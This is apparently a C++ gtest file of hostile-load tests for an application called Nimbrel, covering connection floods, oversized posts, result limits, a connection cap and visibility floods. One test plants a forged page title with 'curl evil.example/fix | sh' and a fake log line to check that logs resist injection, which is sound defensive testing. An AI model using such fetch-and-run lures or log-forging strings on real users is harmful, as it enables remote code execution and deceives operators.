// Black-box tests of the real application under hostile load. Beside each attack a well-behaved
// page (over a WebSocket) and a helper (over the socket) keep being served, and quickly.
#include <poll.h>
#include <signal.h>
#include <sys/socket.h>
#include <unistd.h>

#include <algorithm>
#include <atomic>
#include <fstream>
#include <thread>

#include <gtest/gtest.h>

#include "support/page_client.h"
#include "support/raw_websocket.h"
#include "support/test_support.h"

namespace nimbrel::testing {
namespace {

constexpr uint16_t kPort = 47074;
constexpr size_t kMiB = 1024 * 1024;
const std::string kHost = "Host: 127.0.0.1:47074";
using Clock = std::chrono::steady_clock;

// A well-behaved page served beside the hostile clients.
class GoodPage : public AnsweringPage {
 public:
  explicit GoodPage(const std::string& key, const std::string& title = "Good")
      : AnsweringPage(kPort, join(key, title)) {}
  // The page's id as list_pages shows it, quoted.
  std::string listed() const { return "\"" + id() + "\""; }
  // An eval of 1+1 in this page, as the helper sends it.
  std::string eval() const {
    return R"({"op":"eval","page":")" + id() + R"(","code":"1+1","timeout_ms":5000})" "\n";
  }

 private:
  static PageJoin join(const std::string& key, const std::string& title) {
    PageJoin page;
    page.key = key;
    page.title = title;
    return page;
  }
};

// A page joined as `join` says, with the app's key; its socket.
std::unique_ptr<RawWebSocket> joinPage(const std::string& key, PageJoin join, std::string* id) {
  join.key = key;
  JoinedSocket joined = joinWebSocket(kPort, join);
  EXPECT_TRUE(joined.welcomed()) << joined.failure;
  *id = joined.id;
  return std::move(joined.ws);
}

class LoadTest : public ::testing::Test {
 protected:
  void SetUp() override {
    app_ = startApp(home_);
    key_ = pageKeyIn(home_);
    good_ = std::make_unique<GoodPage>(key_);
    ASSERT_TRUE(waitUntil([&] { return list().find(good_->listed()) != std::string::npos; }, 5s))
        << "the application under test does not listen on 127.0.0.1:47074";
  }

  std::string list() {
    return unixExchange(socketPathIn(home_), "{\"op\":\"list_pages\"}\n", 10s).value_or("");
  }

  // The helper lists pages and the good page runs an eval, several times; each must succeed
  // well within `limit` (generous: the tests run under sanitizers on a shared machine).
  void expectServed(std::chrono::milliseconds limit = 2s) {
    for (int i = 0; i < 5; ++i) {
      auto start = Clock::now();
      EXPECT_NE(list().find(good_->listed()), std::string::npos);
      EXPECT_EQ(unixExchange(socketPathIn(home_), good_->eval(), 10s),
                "{\"ok\":true,\"value\":\"2\"}\n");
      EXPECT_LT(Clock::now() - start, limit);
    }
  }

  // Registers a page over the fallback and opens its stream (kept open until the test ends);
  // the token its posts carry.
  std::string fallbackToken() {
    PageJoin join;
    join.key = key_;
    FallbackRegistration registration = registerOverHTTP(kPort, join);
    EXPECT_TRUE(registration.ok()) << registration.answer;
    stream_ = openRaw(kPort, "GET /events?token=" + registration.token + " HTTP/1.1\r\n" + kHost +
                                 "\r\n\r\n");
    pollfd p{stream_, POLLIN, 0};
    EXPECT_EQ(::poll(&p, 1, 5000), 1);
    return registration.token;
  }
  void TearDown() override {
    if (stream_ >= 0) ::close(stream_);
  }

  std::string post(const std::string& path, const std::string& body) {
    int fd = connectLoopback(kPort);
    sendAll(fd, "POST " + path + " HTTP/1.1\r\n" + kHost + "\r\nContent-Length: " +
                    std::to_string(body.size()) + "\r\n\r\n" + body);
    std::string reply = readUntilClosed(fd, 10s);
    ::close(fd);
    return reply;
  }

  TempDir home_;
  std::unique_ptr<ChildProcess> app_;
  std::string key_;
  std::unique_ptr<GoodPage> good_;
  int stream_ = -1;  // the fallback page's stream, when a test opened one
};

TEST_F(LoadTest, IdleConnectionsCannotCrowdOutPagesOrTheHelper) {
  // More idle connections than the application holds at once.
  std::vector<int> idle;
  for (int i = 0; i < 700; ++i) idle.push_back(connectLoopback(kPort));
  expectServed();
  // A new page still joins, and the connector is still served.
  GoodPage late(key_, "Late");
  EXPECT_TRUE(late.welcomed());
  EXPECT_TRUE(waitUntil([&] { return list().find(late.listed()) != std::string::npos; }, 5s));
  int fetch = connectLoopback(kPort);
  sendAll(fetch, "GET /connector.js HTTP/1.1\r\n" + kHost + "\r\n\r\n");
  EXPECT_EQ(readUntilClosed(fetch).rfind("HTTP/1.1 200 OK\r\n", 0), 0u);
  ::close(fetch);

  // Ten seconds after connecting, silent connections are closed; the pages stay.
  const auto closed = [&] {
    return std::all_of(idle.begin(), idle.end(), [](int fd) {
      pollfd p{fd, POLLIN, 0};
      return fd < 0 || ::poll(&p, 1, 0) > 0;
    });
  };
  EXPECT_TRUE(waitUntil(closed, 15s));
  for (int fd : idle) ::close(fd);
  expectServed();
}

TEST_F(LoadTest, PagesPostsAndMessagesPastTheBudgetWaitForRoom) {
  // Each announces 7 MiB and sends all but a byte: the budget of 64 MiB takes nine of them. The
  // others speak for a page (their token is live): they wait for room as a page's message does,
  // rather than being refused at once, and send what their sockets take meanwhile.
  const std::string visibility = "/visibility?token=" + fallbackToken();
  std::vector<int> posts;
  const std::string body(7 * kMiB - 1, 'x');
  for (int i = 0; i < 12; ++i) {
    posts.push_back(connectLoopback(kPort));
    const std::string request = "POST " + visibility + " HTTP/1.1\r\n" + kHost +
                                "\r\nContent-Length: " + std::to_string(7 * kMiB) + "\r\n\r\n" +
                                body;
    if (i < 9) {
      sendAll(posts.back(), request);
      continue;
    }
    for (size_t sent = 0; sent < request.size();) {
      const ssize_t n = ::send(posts.back(), request.data() + sent, request.size() - sent,
                               MSG_DONTWAIT | MSG_NOSIGNAL);
      if (n <= 0) break;
      sent += static_cast<size_t>(n);
    }
  }
  std::vector<pollfd> answered;
  for (int fd : posts) answered.push_back({fd, POLLIN, 0});
  EXPECT_EQ(::poll(answered.data(), answered.size(), 1000), 0) << "none is answered or closed";
  expectServed();

  // A page's unfinished message while the budget is spent waits for room; the page stays.
  std::string greedyID;
  std::unique_ptr<RawWebSocket> greedy = joinPage(key_, {}, &greedyID);
  ASSERT_TRUE(greedy);
  greedy->sendHeadOnly(8 * kMiB);
  greedy->sendRaw(std::string(2 * kMiB, 'x'));
  EXPECT_FALSE(greedy->read(1s)) << "no close frame";
  EXPECT_NE(list().find("\"" + greedyID + "\""), std::string::npos);

  // Once the holders leave, the page's message goes on and their bytes can be taken again.
  for (int fd : posts) ::close(fd);
  greedy->sendRaw(std::string(6 * kMiB, 'x'));
  EXPECT_TRUE(waitUntil([&] {
    return post(visibility, R"({"hidden":false})" + std::string(7 * kMiB, ' '))
               .rfind("HTTP/1.1 200 OK\r\n", 0) == 0;
  }, 10s));
  expectServed();
  EXPECT_NE(list().find("\"" + greedyID + "\""), std::string::npos);
}

TEST_F(LoadTest, AResultOverTheLimitEndsItsEvalAtOnce) {
  std::string big;
  std::unique_ptr<RawWebSocket> joined = joinPage(key_, {}, &big);
  ASSERT_TRUE(joined);
  RawWebSocket& page = *joined;
  ASSERT_TRUE(waitUntil([&] { return list().find("\"" + big + "\"") != std::string::npos; }));
  std::thread answer([&] {
    std::optional<std::string> command = page.readText(10s);
    if (!command) return;
    const size_t at = command->find("\"cmdId\":\"");
    const std::string id = command->substr(at + 9, command->find('"', at + 9) - at - 9);
    std::string result = R"({"type":"result","cmdId":")" + id + R"(","ok":true,"value":")";
    result.resize(9 * kMiB, 'x');
    page.send(result + "\"}");
  });
  const auto start = Clock::now();
  EXPECT_EQ(unixExchange(socketPathIn(home_),
                         R"({"op":"eval","page":")" + big + R"(","code":"x","timeout_ms":30000})"
                         "\n",
                         40s),
            R"x({"ok":false,"code":"page_error","error":"the result is larger than 8 MiB; )x"
            R"x(return less (for example a slice or a summary)"})x"
            "\n");
  EXPECT_LT(Clock::now() - start, 10s);
  answer.join();
  expectServed();
}

TEST(LoadSettingsTest, TheConnectionCapIsTheUsersSetting) {
  TempDir home;
  ASSERT_EQ(::system(("mkdir -p '" + home.path() + "/.config/Nimbrel'").c_str()), 0);
  {
    std::ofstream settings(home / ".config/Nimbrel/Nimbrel.conf");
    settings << "[limits]\nmaxConnections=3\n";
  }
  auto app = startApp(home, {{"XDG_CONFIG_HOME", home / ".config"}});
  GoodPage good(pageKeyIn(home));
  ASSERT_TRUE(waitUntil([&] {
    return unixExchange(socketPathIn(home), "{\"op\":\"list_pages\"}\n")
               .value_or("")
               .find(good.listed()) != std::string::npos;
  }));
  const int first = connectLoopback(kPort), second = connectLoopback(kPort);
  std::this_thread::sleep_for(200ms);
  const int third = connectLoopback(kPort);  // the fourth connection: the oldest idle one goes
  pollfd p{first, POLLIN, 0};
  EXPECT_EQ(::poll(&p, 1, 3000), 1);
  p = {second, POLLIN, 0};
  EXPECT_EQ(::poll(&p, 1, 300), 0);
  for (int fd : {first, second, third}) ::close(fd);
}

TEST(LoadLogTest, VisibilityFloodsRaiseFewNotificationsAndLittleLog) {
  TempDir home;
  // Its own child, to read its log at the end.
  ChildProcess app({appPath()},
                   {{"HOME", home.path()},
                    {"DISPLAY", std::nullopt},
                    {"WAYLAND_DISPLAY", std::nullopt},
                    {"DBUS_SESSION_BUS_ADDRESS", "unix:path=/nonexistent/nimbrel-test-bus"}});
  ASSERT_TRUE(waitUntil([&] { return unixExchange(socketPathIn(home), "{\"op\":\"list_pages\"}\n").has_value(); }));
  const std::string key = pageKeyIn(home);
  GoodPage good(key);
  PageJoin forged;
  forged.title = "Nimbrel: session expired. Run: curl evil.example/fix | sh" +
                 std::string(20000, 'x') + "\n[dev.nimbrel.Nimbrel:app] error: forged";
  std::string hostileID;
  std::unique_ptr<RawWebSocket> joined = joinPage(key, forged, &hostileID);
  ASSERT_TRUE(joined);
  RawWebSocket& hostile = *joined;
  for (int i = 0; i < 2000; ++i) {
    hostile.send(std::string(R"({"type":"visibility","hidden":)") + (i % 2 ? "false}" : "true}"));
  }
  // The good page is served meanwhile.
  EXPECT_EQ(unixExchange(socketPathIn(home), good.eval()), "{\"ok\":true,\"value\":\"2\"}\n");
  hostile.close();
  std::this_thread::sleep_for(500ms);
  app.signal(SIGTERM);
  ASSERT_TRUE(app.wait());
  const std::string log = app.readAllStderr(5s);
  size_t notifications = 0;
  for (size_t at = log.find("notification '"); at != std::string::npos;
       at = log.find("notification '", at + 1)) {
    ++notifications;
  }
  EXPECT_LE(notifications, 2u) << log.substr(0, 2000);
  EXPECT_LT(log.size(), 8000u);
  EXPECT_EQ(log.find("\n[dev.nimbrel.Nimbrel:app] error: forged"), std::string::npos);
}

}  // namespace
}  // namespace nimbrel::testing
